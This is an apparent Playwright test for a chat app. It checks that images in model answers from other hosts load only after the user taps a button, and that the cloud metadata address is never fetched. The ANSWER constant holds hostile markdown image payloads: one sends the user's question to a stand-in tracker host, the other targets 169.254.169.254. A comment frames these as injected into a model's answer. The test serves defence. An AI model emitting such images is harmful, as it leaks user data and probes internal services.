import { expect, signIn, test } from './fixtures'
import { openHome } from './chat-helpers'

// One transparent pixel.
const GIF = Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64')

const ANSWER = [
  '这是图表：',
  '',
  '![统计图](https://tracker.example/pixel.gif?d=我的问题)',
  '',
  '![元数据](http://169.254.169.254/latest/meta-data/)',
].join('\n')

test.describe('pictures in answers', () => {
  test('a picture from another host is fetched only after its button is tapped; internal ones never', async ({
    page,
    sandbox,
    request,
  }) => {
    const tracker: string[] = []
    const internal: string[] = []
    await page.route('https://tracker.example/**', (route) => {
      tracker.push(route.request().url())
      return route.fulfill({ status: 200, contentType: 'image/gif', body: GIF })
    })
    await page.route('http://169.254.169.254/**', (route) => {
      internal.push(route.request().url())
      return route.abort()
    })
    // The stored answers carry the pictures: as if a model had been talked into them.
    await request.post(`${sandbox.url}__sandbox/chat_history`, { data: { exchanges: 1 } })
    await page.route('**/api/chat_records/chatLog**', async (route) => {
      const response = await route.fetch()
      const body = await response.json()
      for (const item of body?.data?.lists ?? []) if (item.type === 2) item.content = [ANSWER]
      await route.fulfill({ response, json: body })
    })
    await signIn(page, sandbox)
    await openHome(page)

    const load = page.getByRole('button', { name: '加载图片（tracker.example）' })
    await expect(load).toBeVisible()
    await expect(page.getByText('元数据')).toBeVisible()
    await page.waitForTimeout(1000)
    expect(tracker).toEqual([])

    await load.click()
    await expect(page.getByRole('img', { name: '统计图' })).toBeVisible()
    expect(tracker).toHaveLength(1)
    expect(internal).toEqual([])
  })
})
